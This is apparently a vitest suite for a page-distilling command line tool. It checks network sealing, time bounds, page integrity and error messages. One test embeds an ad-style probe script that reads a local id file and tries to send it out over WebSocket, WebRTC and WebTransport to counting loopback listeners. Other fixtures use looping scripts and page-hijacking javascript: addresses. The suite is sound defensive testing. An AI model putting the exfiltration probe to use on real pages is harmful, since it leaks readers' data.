// The command line keeps the promises its README makes: nothing of a page file reaches the
// network by any protocol, every wait has a bound even when a page's script never yields, a page
// is kept as given or no result is printed, inputs arrive as typed, and what happened is told in
// plain words, with the habits users bring from other command lines.

import { execFile } from "node:child_process";
import { createSocket, type Socket as UdpSocket } from "node:dgram";
import { mkdtemp, readdir, readFile, rm, writeFile } from "node:fs/promises";
import {
  type AddressInfo,
  createServer as createTcpServer,
  type Server as TcpServer,
} from "node:net";
import { tmpdir } from "node:os";
import { join } from "node:path";
import { pathToFileURL } from "node:url";
import { promisify } from "node:util";
import { afterAll, beforeAll, describe, expect, test } from "vitest";
import { ROOT } from "../../scripts/bundle";
import { loopbackServer, type Run, type RunOptions, runHost } from "./support/cli";

/**
 * Starts the real command line as a child process and compares its exit code, output and messages
 * word for word. Page files come from savedPage, which puts a test's own scripts into a fixed
 * article, and pageFile, which writes the result under one temporary folder. Live pages come from
 * a loopback server. The run helper marks each child's environment, so that a test can also ask
 * whether any process outlived the command. The shared folder must exist before pageFile is
 * called, and is removed after all tests.
 */
const ADDRESS = "https://www.harbour-times.example/2026/12/lamps.html";

/** A saved news page around three paragraphs, with the page's own scripts where a site puts them. */
function savedPage({ head = "", body = "" }: { head?: string; body?: string }): string {
  // The address in this first comment is the one the expected messages repeat as "served at",
  // while the file itself lies in a temporary folder.
  return `<!-- page-url: ${ADDRESS} -->
<!DOCTYPE html>
<html lang="en">
<head>
<meta charset="utf-8">
<title>Lamps return to the north pier - Harbour Times</title>
${head}
</head>
<body>
<header><a class="masthead" href="/">Harbour Times</a>
<nav><a href="/local/">Local</a> <a href="/sport/">Sport</a> <a href="/weather/">Weather</a></nav></header>
<main><article>
<h1>Lamps return to the north pier</h1>
<p class="byline">By Ines Marlow, 3 December 2026</p>
<img class="lazy" src="/static/blank.gif" data-src="/media/2026/12/pier-lamps.jpg" alt="The pier at dusk">
<p>The three old lamps on the north pier were lit again on Tuesday, ten years after the last one went dark.</p>
<div class="ad-slot" id="ad-mid"></div>
<p>Forty volunteers cleaned the lenses and rewired the posts over the autumn, paid for by a harbour fund.</p>
${body}
<p>The keeper will walk out to light them at nine each evening through the winter.</p>
</article></main>
<footer><a href="/about/">About us</a> <a href="/privacy/">Privacy</a></footer>
</body>
</html>
`;
}

/**
 * This sentence is in the fixed part of savedPage, ahead of the injected body, so finding it in a
 * result shows that the article itself came through.
 */
const PASSAGE = "Forty volunteers cleaned the lenses";

/**
 * Set in beforeAll, so it is undefined while the tests are being collected; table rows that need
 * it have to read it inside a function.
 */
let folder: string;

beforeAll(async () => {
  folder = await mkdtemp(join(tmpdir(), "lumo-promises-"));
});

afterAll(async () => {
  await rm(folder, { recursive: true, force: true });
});

/** Writes a page file (and the other files of its folder) into a folder of its own. */
async function pageFile(name: string, html: string, others: Record<string, string> = {}) {
  // mkdtemp adds a random suffix, so concurrent tests that pass the same name still get separate
  // folders, and a page sees only the files written with it.
  const directory = await mkdtemp(join(folder, `${name}-`));
  // The page is spread last, so its markup wins if one of the other files has the same name.
  for (const [file, text] of Object.entries({ ...others, [`${name}.html`]: html })) {
    await writeFile(join(directory, file), text);
  }
  return join(directory, `${name}.html`);
}

/**
 * Raised once per run before anything is awaited, so concurrent runs in this process never get the
 * same number.
 */
let runs = 0;

/**
 * Runs the command line with a mark of its own in its environment, which its browser inherits,
 * and gives the processes left with that mark once it has ended: a browser it left behind.
 */
async function run(
  args: string[],
  started?: RunOptions["started"],
): Promise<Run & { left: string[] }> {
  // The process id tells apart test workers, each of which counts from 1. The third run of process
  // 4100 gets LUMO_TEST_RUN=4100-3.
  const mark = `LUMO_TEST_RUN=${process.pid}-${++runs}`;
  // Neither part of the mark holds another equals sign, so the split gives exactly a name and a
  // value.
  const [name, value] = mark.split("=");
  // The current environment is passed on along with the mark, because giving env replaces the
  // child's whole environment. The scan below must wait for this call, or it would count the
  // command's own process as left over.
  const result = await runHost(args, { env: { ...process.env, [name]: value }, started });
  const left: string[] = [];
  // Needs Linux: /proc has one numeric directory for each process, next to entries such as
  // "meminfo" that are no process.
  for (const pid of await readdir("/proc")) {
    // A process can end between the listing and the read, or belong to another user. Such a failed
    // read counts as an empty environment and does not fail the run.
    const environment = /^\d+$/.test(pid)
      ? await readFile(`/proc/${pid}/environ`, "latin1").catch(() => "")
      : "";
    // The entries of environ are separated by NUL characters. Comparing whole entries matters: a
    // substring search for the mark ending in -1 would also match the run ending in -12.
    if (environment.split("\0").includes(mark)) {
      left.push(pid);
    }
  }
  return { ...result, left };
}

describe("a page file reaches no network, by any protocol", () => {
  // A loopback listener that counts every TCP connection and UDP packet that reaches it.
  let tcp: TcpServer;
  let udp: UdpSocket;
  // Both counters run over the whole group and are never reset, so a test added here that does
  // connect would change what the others see.
  let connections = 0;
  let packets = 0;

  // Port 0 lets the system pick free ports. They are known only once listen and bind have called
  // back, so both are awaited before a test reads them.
  beforeAll(async () => {
    tcp = createTcpServer((socket) => {
      connections++;
      // The connection is counted first, then dropped. An open socket would keep tcp.close in
      // afterAll from calling back.
      socket.destroy();
    });
    await new Promise<void>((resolve) => tcp.listen(0, "127.0.0.1", resolve));
    udp = createSocket("udp4");
    udp.on("message", () => packets++);
    await new Promise<void>((resolve) => udp.bind(0, "127.0.0.1", resolve));
  });

  afterAll(async () => {
    await new Promise((resolve) => tcp.close(resolve));
    await new Promise<void>((resolve) => udp.close(() => resolve()));
  });

  test("a probe that sends a file of the page's folder by WebSocket, WebRTC and WebTransport sends nothing", async () => {
    // address() can also return a string, for a pipe, or null, hence the cast; a server listening
    // on a host and port gives an object.
    const tcpPort = (tcp.address() as AddressInfo).port;
    const udpPort = udp.address().port;
    // An audience probe of the kind ad networks ship: it reads the reader's id and reports it
    // over every channel it can open, and learns the local addresses through WebRTC.
    const probe = `<script>
(async function () {
  var id = await fetch("reader-id.txt").then(function (r) { return r.text(); });
  try { new WebSocket("ws://127.0.0.1:${tcpPort}/collect?id=" + encodeURIComponent(id)); } catch (e) {}
  try { new WebTransport("https://127.0.0.1:${udpPort}/collect").ready.catch(function () {}); } catch (e) {}
  var stun = new RTCPeerConnection({ iceServers: [
    { urls: "stun:127.0.0.1:${udpPort}" },
    { urls: "turn:127.0.0.1:${tcpPort}?transport=tcp", username: btoa(id), credential: "x" } ] });
  stun.createDataChannel(btoa(id));
  await stun.setLocalDescription(await stun.createOffer());
  var peer = new RTCPeerConnection();
  peer.createDataChannel("c");
  await peer.setLocalDescription(await peer.createOffer());
  await peer.setRemoteDescription({ type: "answer",
    sdp: peer.localDescription.sdp.replace("a=setup:actpass", "a=setup:active") });
  for (var candidate of [
    "candidate:1 1 udp 2122260223 127.0.0.1 ${udpPort} typ host",
    "candidate:2 1 tcp 1518280447 127.0.0.1 ${tcpPort} typ host tcptype passive" ]) {
    await peer.addIceCandidate({ candidate: candidate, sdpMid: "0", sdpMLineIndex: 0 }).catch(function () {});
  }
})();
</script>
<link rel="preconnect" href="http://127.0.0.1:${tcpPort}">
<link rel="dns-prefetch" href="//stats.harbour-times.example">
<img src="http://127.0.0.1:${tcpPort}/pixel.gif" width="1" height="1" alt="">
<script>
  // The ad loader retries its refused tag for good, so the page never loads: the probe has the
  // whole bound to report.
  (function retry() {
    var tag = document.createElement("script");
    tag.src = "https://cdn.adgrid.example/tag.js";
    tag.onerror = function () { tag.remove(); setTimeout(retry, 20); };
    document.head.appendChild(tag);
  })();
</script>`;
    // The probe fetches this file before it opens any channel. Without it in the page's folder,
    // the probe would have no id to send.
    const page = await pageFile("sealed", savedPage({ body: probe }), {
      "reader-id.txt": "reader-7f3a9c",
    });
    // The retry loop keeps the page from finishing its load, so the run lasts until this bound.
    // Exit code 0 and the passage below show that reaching the bound still gives a result, which
    // also proves that the page was really opened.
    const result = await run(["distill", page, "--load-timeout", "2500"]);
    expect(result.code).toBe(0);
    expect(JSON.parse(result.stdout).content).toContain(PASSAGE);
    // Both counts are compared as one object, so a failure shows at once whether TCP, UDP or both
    // got through.
    expect({ connections, packets }).toEqual({ connections: 0, packets: 0 });
  });
});

describe("every wait has a bound", () => {
  // Builds the expected text from the page's path and the bound, since the path has a random part
  // that is known only once the file is written.
  const BUSY_MESSAGE = (page: string, ms: number) =>
    `cannot run the script on ${page} (served at ${ADDRESS}): its own script never let go of the page within ${ms} ms: it keeps the browser busy, so nothing can run on it`;

  // The first loop blocks while the document is still being parsed, the second only after
  // everything has loaded. The command must give up with the same message in both cases.
  test.concurrent.each([
    { way: "a loop as the page is read", head: "<script>for (;;) {}</script>", body: "" },
    {
      way: "a loop at its load event",
      head: "",
      body: "<script>addEventListener('load', function () { for (;;) {} })</script>",
    },
  ])("a page whose own script never yields: $way", async ({ way, head, body }) => {
    const page = await pageFile(way.replaceAll(" ", "-"), savedPage({ head, body }));
    // Only the load bound is set: the page never becomes free, so the clean-up script does not get
    // to start.
    const result = await run(["cleanup", page, "--load-timeout", "1000"]);
    expect(result).toMatchObject({
      code: 1,
      stdout: "",
      stderr: `lumo-host cleanup: ${BUSY_MESSAGE(page, 1000)}\n`,
    });
    // Far above the 1000 ms bound, to leave room for starting a browser while other tests run, yet
    // low enough to catch a run that hangs.
    expect(result.ms).toBeLessThan(20_000);
    // A renderer stuck in a loop cannot close itself, so this checks that the whole browser was
    // ended along with the command.
    expect(result.left).toEqual([]);
  });

  // Here the page is quiet and the given script loops, so the script bound applies and not the
  // load bound. The message has to name the option that changes it.
  test("a script that never ends is stopped at its own bound", async () => {
    const page = await pageFile("quiet", savedPage({}));
    const script = join(folder, "forever.js");
    await writeFile(script, "(() => { for (;;) {} })();\n");
    const result = await run(["distill", page, "--script", script, "--script-timeout", "1000"]);
    expect(result).toMatchObject({
      code: 1,
      stdout: "",
      stderr:
        `lumo-host distill: the script did not finish on ${page} (served at ${ADDRESS}) within ` +
        "1000 ms: it, or the page's own script while it ran, kept the browser busy; it was " +
        "stopped, and no result is printed (--script-timeout MS sets the bound)\n",
    });
    expect(result.left).toEqual([]);
  });

  test("Ctrl-C ends the run at once, says there is no result, and leaves no browser behind", async () => {
    const page = await pageFile(
      "busy-interrupted",
      savedPage({ head: "<script>for (;;) {}</script>" }),
    );
    // The 60 second bound is far beyond the signal at 2500 ms, so the run cannot end by its own
    // timeout before the interrupt arrives.
    const result = await run(["distill", page, "--load-timeout", "60000"], (child) => {
      setTimeout(() => child.kill("SIGINT"), 2500);
    });
    // 130 is the shell convention for a process ended by a signal: 128 plus 2, the number of
    // SIGINT.
    expect(result).toMatchObject({
      code: 130,
      stdout: "",
      stderr: "lumo-host distill: stopped by SIGINT; no result is printed\n",
    });
    expect(result.left).toEqual([]);
  });
});

describe("a page file is kept as given, or no result is printed", () => {
  test.concurrent.each([
    { way: "history.back() as the page is read", head: "<script>history.back()</script>" },
    {
      way: "history.go(-2) at the load event",
      body: "<script>addEventListener('load', function () { history.go(-2) })</script>",
    },
  ])("$way: the page has no earlier entry to go back to", async ({ way, head, body }) => {
    // The name becomes part of a path, so each run of other characters turns into one hyphen:
    // "history.go(-2) at the load event" gives "history-go-2-at-the-load-event". A row without
    // head or body passes undefined, for which savedPage fills in an empty string.
    const page = await pageFile(way.replace(/\W+/g, "-"), savedPage({ head, body }));
    const result = await run(["cleanup", page]);
    expect(result).toMatchObject({ code: 0, stderr: "" });
    // The article must be in the output with its markup. An exit code of 0 alone would also fit a
    // run on a blank document.
    expect(result.stdout).toContain(`<p>${PASSAGE}`);
    expect(result.stdout).toContain('<p class="byline">By Ines Marlow');
  });

  // A paywall that swaps the article for its offer by a javascript: address. The browser gives
  // nothing that could stop such an address, so the command refuses to pass the offer off as
  // the page.
  test.concurrent.each([
    {
      when: "as the page is read",
      body: `<script>location.href = 'javascript:"<h1>Subscribe to read on</h1>"'</script>`,
      // The swap happens before the command's script has started, so the message says that the
      // script cannot run.
      message: (page: string) =>
        `cannot run the script on ${page} (served at ${ADDRESS}): its own script put the markup of a javascript: address in the place of its document`,
    },
    {
      when: "when the script changes the page",
      body: `<script>addEventListener('load', function () { new MutationObserver(function () { location.href = 'javascript:"<h1>Subscribe to read on</h1>"' }).observe(document.body, { subtree: true, childList: true, attributes: true }) })</script>`,
      // The observer is set at the load event and fires on the first change to the body. It is the
      // clean-up script's own work that triggers the swap, so the message speaks of a result that
      // is withheld.
      message: (page: string) =>
        `${page} (served at ${ADDRESS}) was replaced by the markup of a javascript: address while the script ran; its result is not printed`,
    },
  ])(
    "a javascript: address that puts its markup in the page's place $when",
    async ({ when, body, message }) => {
      const page = await pageFile(when.replace(/\W+/g, "-"), savedPage({ body }));
      const result = await run(["cleanup", page]);
      // Standard output must be empty: a caller that reads only the output must not receive the
      // offer's markup as the article.
      expect(result).toMatchObject({
        code: 1,
        stdout: "",
        stderr: `lumo-host cleanup: ${message(page)}\n`,
      });
    },
  );
});

describe("page files and arguments: what the command says", () => {
  let page: string;
  // One plain page serves the whole group. This hook runs after the outer one that creates the
  // folder.
  beforeAll(async () => {
    page = await pageFile("plain", savedPage({}));
    // The expression void 0 completes with undefined, which the article command reports as no
    // value.
    await writeFile(join(folder, "no-value.js"), "void 0;\n");
    await writeFile(
      join(folder, "broken.js"),
      "(() => {\n  return { title: 'x', };;\n  }\n})();\n",
    );
  });

  // The args and stderr fields are functions because the table is built during collection, before
  // the hooks have set page and folder. Calling them inside the test reads the final values.
  test.each([
    {
      case: "an article script with no value",
      args: () => ["article", page, "--script", join(folder, "no-value.js")],
      stderr: () => "lumo-host article: the script completed without a value\n",
    },
    {
      case: "a script that does not parse",
      args: () => ["distill", page, "--script", join(folder, "broken.js")],
      stderr: () =>
        `lumo-host distill: ${join(folder, "broken.js")} does not parse: SyntaxError: Unexpected token '}' (line 4, column 1)\n`,
    },
    {
      case: "a bound of 0 ms",
      // Zero lies just outside the accepted range. The upper end, 2147483647, is the largest
      // signed 32-bit number, which is also the longest delay a Node timer takes.
      args: () => ["distill", page, "--script-timeout", "0"],
      stderr: () =>
        'lumo-host distill: --script-timeout takes a whole number of milliseconds from 1 to 2147483647, not "0"\n',
    },
    {
      case: "an option the command does not take",
      // The two options in front are ones highlight takes, one of them with an empty value. The
      // message must name --log alone.
      args: () => ["highlight", page, "--screenshot=", "--text=lamps", "--log"],
      stderr: () => "lumo-host highlight: unknown option --log\n",
    },
    {
      case: "a value for a switch",
      args: () => ["article", page, "--log=yes"],
      stderr: () => "lumo-host article: option --log takes no value\n",
    },
    {
      case: "a file: address of another host",
      // In a file: address the part after the two slashes is a host, so this names lamps.html on
      // files.example and not a local path.
      args: () => ["distill", "file://files.example/lamps.html"],
      stderr: () =>
        "lumo-host distill: not the address of a file on this machine: file://files.example/lamps.html\n",
    },
  ])("$case: one line, exit 1", async ({ args, stderr }) => {
    const result = await run(args());
    expect(result).toMatchObject({ code: 1, stdout: "", stderr: stderr() });
  });

  // After window.stop() a load event may not come, so a command that waited for it alone would sit
  // until its bound and add a note. The empty standard error and the elapsed time rule out both.
  test("a page that stops its own loading is complete: no wait for the bound, no note", async () => {
    const stopped = await pageFile(
      "stops",
      savedPage({ body: '<img src="/ads/banner-slow.gif" alt=""><script>window.stop()</script>' }),
    );
    const result = await run(["distill", stopped]);
    expect(result).toMatchObject({ code: 0, stderr: "" });
    expect(JSON.parse(result.stdout).content).toContain(PASSAGE);
    // The default bound of a page file is 10 s.
    expect(result.ms).toBeLessThan(8000);
  });

  // Runs the same request twice, once with separate arguments and a path, once with joined
  // arguments and a file: address, and expects equal results.
  test("--name=value is --name value, and a file: address is the file it names", async () => {
    const spaced = await run([
      "distill",
      page,
      "--site-type",
      "content_page",
      "--book-name",
      "x$'y",
    ]);
    const joined = await run([
      "distill",
      pathToFileURL(page).href,
      "--site-type=content_page",
      "--book-name=x$'y",
    ]);
    expect(spaced.code).toBe(0);
    // The time taken differs from run to run, so it is dropped before the two results are
    // compared.
    const withoutTime = ({ costTime, ...rest }: Record<string, unknown>) => rest;
    expect(withoutTime(JSON.parse(joined.stdout))).toEqual(withoutTime(JSON.parse(spaced.stdout)));
    // The book name reaches the script as typed, `$'` included.
    expect(JSON.parse(spaced.stdout).title).toBe("x$'y");
  });

  test.each(["distill", "highlight", "cleanup", "article"])(
    "%s --help prints that command's usage",
    async (command) => {
      const result = await run([command, "--help"]);
      expect(result).toMatchObject({ code: 0, stderr: "" });
      // The pattern is anchored at the start, so the usage must be the first thing printed and
      // must name the command that was asked about.
      expect(result.stdout).toMatch(new RegExp(`^usage: npm run host -- ${command} PAGE `));
      expect(result.stdout).toContain("--script-timeout MS");
    },
  );

  test("output into a pipe that its reader has closed ends quietly", async () => {
    // The read end is closed as soon as the child has started, so its later writes hit a broken
    // pipe. The command must treat that as a normal end, with exit code 0 and no error text.
    const result = await run(["cleanup", page], (child) => child.stdout?.destroy());
    expect(result).toMatchObject({ code: 0, stderr: "" });
  });

  test("a benchmark name that matches none is told, with the names there are", async () => {
    // execFile rejects on a non-zero exit with an error that carries code, stdout and stderr, so
    // the catch turns the expected failure into a value to check. If the command succeeded, the
    // value would have no code and the match would fail.
    const bench = await promisify(execFile)(
      process.execPath,
      ["--import", "tsx", "scripts/bench.ts", "no-such-bench"],
      { cwd: ROOT },
    ).catch((error: { code: number; stdout: string; stderr: string }) => error);
    expect(bench).toMatchObject({ code: 1, stdout: "" });
    expect(bench.stderr).toMatch(
      /^no benchmark matches no-such-bench; the benchmarks: article, .*distiller/,
    );
  });
});

describe("a live page: what the command says, and how it is kept", () => {
  // Collects the path of every POST that reaches the server, so an empty list shows that no form
  // was sent.
  const posts: string[] = [];

  function article(body: string): string {
    return `<!DOCTYPE html><html><head><title>Coastal Daily</title></head><body><nav><a href="/">Home</a></nav><article><h1>Harbour news</h1><p>The spring tides reach the harbour wall twice this month.</p>${body}</article></body></html>`;
  }

  const served = loopbackServer((request, response) => {
    const path = request.url ?? "";
    // Checked before any path, so a POST to whatever address is recorded.
    if (request.method === "POST") {
      posts.push(path);
      response.writeHead(303, { location: "/thanks.html" }).end();
      return;
    }
    // Each step redirects to the next lower number and 0 leads to the front address. /moved/25
    // therefore takes 26 redirects without visiting an address twice.
    const chain = /^\/moved\/(\d+)$/.exec(path);
    if (chain) {
      const left = Number(chain[1]);
      response.writeHead(302, { location: left > 0 ? `/moved/${left - 1}` : "/" }).end();
    } else if (path === "/ping" || path === "/pong") {
      // The two addresses point at each other. The browser gives the same error code here as for
      // the long chain, so the command has to tell a loop from a chain by the addresses visited.
      response.writeHead(302, { location: path === "/ping" ? "/pong" : "/ping" }).end();
    } else if (path === "/gone-empty") {
      // The same status as /gone but without a body: here there is no page to run on, so the
      // command fails, while /gone gives a result and a note.
      response.writeHead(404).end();
    } else if (path === "/gone") {
      response
        .writeHead(404, { "content-type": "text/html" })
        .end(article("<p>This story has moved or was removed.</p>"));
    } else if (path === "/nothing") {
      response.writeHead(204).end();
    } else if (path === "/timetable.pdf") {
      response
        .writeHead(200, {
          "content-type": "application/pdf",
          "content-disposition": 'attachment; filename="timetable.pdf"',
        })
        .end("%PDF-1.7");
    } else if (path === "/consent") {
      // A consent banner that submits its form once the reader has "seen" it: when the page
      // changes, as the highlight's marks change it.
      response
        .writeHead(200, { "content-type": "text/html" })
        .end(
          article(
            "<form id=consent method=post action='/consent/accept'><input type=hidden name=ok value=1></form><script>addEventListener('load', function () { new MutationObserver(function () { document.getElementById('consent').submit() }).observe(document.body, { subtree: true, childList: true }) })</script><p>The ferry keeps its timetable.</p>",
          ),
        );
    } else if (path === "/back") {
      // The page steps back only when its body changes after loading, which the highlight's marks
      // bring about.
      response
        .writeHead(200, { "content-type": "text/html" })
        .end(
          article(
            "<script>addEventListener('load', function () { new MutationObserver(function () { history.back() }).observe(document.body, { subtree: true, childList: true }) })</script><p>The ferry keeps its timetable.</p>",
          ),
        );
    } else if (path === "/via") {
      // Moves on to /back by script while it is being read, so the run starts at one address and
      // its script runs at another.
      response
        .writeHead(200, { "content-type": "text/html" })
        .end(article("<script>location.href = '/back'</script>"));
    } else {
      response.writeHead(404).end();
    }
  });

  test.concurrent.each([
    { path: "/nothing", reason: "the server sent no content (204 No Content)" },
    { path: "/timetable.pdf", reason: "the address is a file to download, not a page" },
    { path: "/gone-empty", reason: "the server answered 404 Not Found and sent no page" },
    {
      path: "/moved/25",
      reason: "it redirects more times than the browser follows (net::ERR_TOO_MANY_REDIRECTS)",
    },
    { path: "/ping", reason: "it redirects in a loop (net::ERR_TOO_MANY_REDIRECTS)" },
  ])("$path: cannot open it, because $reason", async ({ path, reason }) => {
    // Each reason must follow the full address on one line, with nothing on standard output.
    const result = await run(["distill", `${served.origin}${path}`]);
    expect(result).toMatchObject({
      code: 1,
      stdout: "",
      stderr: `lumo-host distill: cannot open ${served.origin}${path}: ${reason}\n`,
    });
  });

  test("a page answered with an error status runs as it came, with a note naming the status", async () => {
    const result = await run(["distill", `${served.origin}/gone`]);
    expect(result.code).toBe(0);
    expect(JSON.parse(result.stdout).content).toContain("This story has moved or was removed.");
    expect(result.stderr).toBe(
      `lumo-host distill: note: the server answered ${served.origin}/gone with 404 Not Found; the script ran on the page it sent\n`,
    );
  });

  test("a form the page submits once it is held is answered by the host: the server gets no POST", async () => {
    const result = await run([
      "highlight",
      `${served.origin}/consent`,
      "--text",
      "The ferry keeps its timetable.",
    ]);
    expect(result.code).toBe(0);
    // The highlight still finds its text although its own marks set off the submit, so the attempt
    // neither replaced the page nor cost the result.
    expect(JSON.parse(result.stdout)).toEqual(["The ferry keeps its timetable."]);
    expect(result.stderr).toBe(
      `lumo-host highlight: note: ${served.origin}/consent tried to go to ${served.origin}/consent/accept; the page was kept at its address\n`,
    );
    // The note alone would not prove this: the request could have been sent and its answer
    // dropped. The server's own record settles it.
    expect(posts).toEqual([]);
  });

  test.each(["/back", "/via"])(
    "%s: a step back through its history once it is held goes nowhere",
    async (path) => {
      const result = await run([
        "highlight",
        `${served.origin}${path}`,
        "--text",
        "The ferry keeps its timetable.",
      ]);
      expect(result.code).toBe(0);
      expect(JSON.parse(result.stdout)).toEqual(["The ferry keeps its timetable."]);
      // Only the move from /via to /back, made before the script ran, is worth a note. The step
      // back itself leaves no message, so /back expects empty standard error.
      expect(result.stderr).toBe(
        path === "/via"
          ? `lumo-host highlight: note: ${served.origin}/via led to ${served.origin}/back; the script ran on that page\n`
          : "",
      );
    },
  );
});
